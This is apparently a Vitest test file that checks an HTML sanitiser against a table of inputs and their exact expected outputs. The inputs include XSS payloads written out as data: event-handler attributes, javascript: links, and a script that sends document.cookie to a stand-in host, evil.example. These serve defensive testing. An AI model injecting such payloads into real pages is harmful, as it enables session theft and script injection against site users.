/*
 * Checks the sanitiser against a table of HTML inputs and the exact text each must become.
 * DOMPurify works on a DOM, so the tests need an environment that provides one.
 */
import { describe, expect, it } from 'vitest';
import { LocationSanitizer } from './LocationSanitizer';

describe('LocationSanitizer', () => {
  // Each row is the test's title, the input and the expected output; `%s` takes the title. In the
  // last row the unknown tags go but their texts stay, so "Budi" and the cell's "x" join into
  // "Budix" with nothing between them.
  it.each([
    ['keeps formatting and its text', '<b>Budi Santoso</b> - <i>Kepala Bidang</i><br>', '<b>Budi Santoso</b> - <i>Kepala Bidang</i><br>'],
    ['keeps an https link with its address only', '<a href="https://tnd.example/a" target="_top" class="x">Lihat</a>', '<a href="https://tnd.example/a">Lihat</a>'],
    ['drops an image with its event handler', '<b>Budi</b><img src=x onerror="alert(1)">', '<b>Budi</b>'],
    ['drops a script with its content', 'Budi<script>fetch("https://evil.example/"+document.cookie)</script>', 'Budi'],
    ['drops a style element and a style attribute', '<style>body{display:none}</style><span style="position:fixed">Budi</span>', '<span>Budi</span>'],
    ['drops frames and forms, keeping their text', '<iframe src="https://evil.example"></iframe><form action="https://evil.example"><input name="p">Kirim</form>', 'Kirim'],
    ['drops event attributes of allowed tags', '<b onclick="alert(1)" onmouseover="x()">Budi</b>', '<b>Budi</b>'],
    ['drops data and aria attributes', '<span aria-label="Sekretariat" aria-hidden="true" data-location="x">Budi</span>', '<span>Budi</span>'],
    ['keeps a javascript: link as text without its address', '<a href="javascript:alert(1)">Klik</a>', '<a>Klik</a>'],
    ['keeps other schemes as text without their address', '<a href="data:text/html,x">A</a><a href="tel:123">B</a><a href="//evil.example">C</a>', '<a>A</a><a>B</a><a>C</a>'],
    ['drops unknown tags, keeping their text', '<marquee>Budi</marquee><table><tr><td>x</td></tr></table>', 'Budix'],
  ])('%s', (_case, html, clean) => {
    // `toBe` compares the whole string, so a leftover attribute or a changed tag spelling fails
    // the row.
    expect(LocationSanitizer.sanitize(html)).toBe(clean);
  });
});
